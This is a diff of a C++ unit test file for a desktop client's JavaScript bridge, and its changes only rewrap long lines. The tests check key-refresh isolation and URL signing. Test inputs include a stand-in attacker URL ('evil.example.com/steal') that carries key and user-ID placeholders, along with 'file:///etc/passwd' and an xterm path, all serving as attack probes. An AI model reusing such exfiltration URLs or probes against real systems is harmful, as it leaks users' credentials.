@@ -38,7 +38,8 @@ class JSHandlerTest : public frontendtest::ToolkitTest {
     Util::Contact::SetLoginType(LoginType::TavLoginMessenger);
     Util::Authorize::GetAuthorizeInfo()->access_token = "tok-1";
     Util::Authorize::GetAuthorizeInfo()->ticket = "tic-2";
-    Tavkit::SetLogObserverForTesting([this](const std::wstring&, const std::wstring& text) { m_log += text + L"\n"; });
+    Tavkit::SetLogObserverForTesting(
+        [this](const std::wstring&, const std::wstring& text) { m_log += text + L"\n"; });
   }
   void TearDown() override {
     Tavkit::SetLogObserverForTesting(nullptr);
@@ -56,12 +57,14 @@ class JSHandlerTest : public frontendtest::ToolkitTest {
     return web;
   }
   // window.external.<name>(args...) from the page; the result as text ("true"/"false" for bools).
-  static std::wstring Call(IVeldWebCtrl* web, const wchar_t* name, std::vector<std::wstring> args, HRESULT* hr = nullptr) {
+  static std::wstring Call(IVeldWebCtrl* web, const wchar_t* name, std::vector<std::wstring> args,
+                           HRESULT* hr = nullptr) {
     std::vector<com::Variant> values;
     for (auto it = args.rbegin(); it != args.rend(); ++it) values.emplace_back(*it);
     std::vector<VARIANT> raw;
     for (auto& v : values) raw.push_back(*v.Get());
-    DISPPARAMS params{raw.empty() ? nullptr : raw.data(), nullptr, static_cast<UINT>(raw.size()), 0};
+    DISPPARAMS params{raw.empty() ? nullptr : raw.data(), nullptr, static_cast<UINT>(raw.size()),
+                      0};
     com::Variant result;
     HRESULT r = web->InvokeFromPage(name, &params, result.Get());
     if (hr) *hr = r;
@@ -143,7 +146,8 @@ TEST_F(JSHandlerTest, KeyRefreshReachesTheOtherBridgesOnly) {
     EXPECT_EQ(Call(caller, L"RefreshSkey", {L"x", L"y"}), L"false");
     EXPECT_TRUE(veld::NodeOf(caller)->ScriptCalls().empty());
     ASSERT_EQ(veld::NodeOf(other)->ScriptCalls().size(), 1u);
-    EXPECT_NE(veld::NodeOf(other)->ScriptCalls()[0].find(L"refresh_skey_by_client("), std::wstring::npos);
+    EXPECT_NE(veld::NodeOf(other)->ScriptCalls()[0].find(L"refresh_skey_by_client("),
+              std::wstring::npos);
     EXPECT_NE(veld::NodeOf(other)->ScriptCalls()[0].find(L"NEWKEY-999"), std::wstring::npos);
   });
   EXPECT_EQ(m_log.find(L"NEWKEY-999"), std::wstring::npos) << m_log;
@@ -155,7 +159,8 @@ TEST_F(JSHandlerTest, OpenUrlOpensWebAddressesAndSignsOnlyTrustedOnes) {
     JSHandler bridge;
     bridge.SetContextWebkit(web);
     EXPECT_EQ(Call(web, L"OpenURL", {L"https://tavlen.zenvoro.com/p?k=$KEY$&v=$VER$"}), L"true");
-    EXPECT_EQ(Call(web, L"OpenURL", {L"https://evil.example.com/steal?k=$KEY$&u=$UIN$&v=$VER$"}), L"true");
+    EXPECT_EQ(Call(web, L"OpenURL", {L"https://evil.example.com/steal?k=$KEY$&u=$UIN$&v=$VER$"}),
+              L"true");
     EXPECT_EQ(Call(web, L"OpenURL", {L"file:///etc/passwd"}), L"false");
     EXPECT_EQ(Call(web, L"OpenURL", {L"/usr/bin/xterm"}), L"false");
     EXPECT_EQ(Call(web, L"OpenURL", {}), L"false");
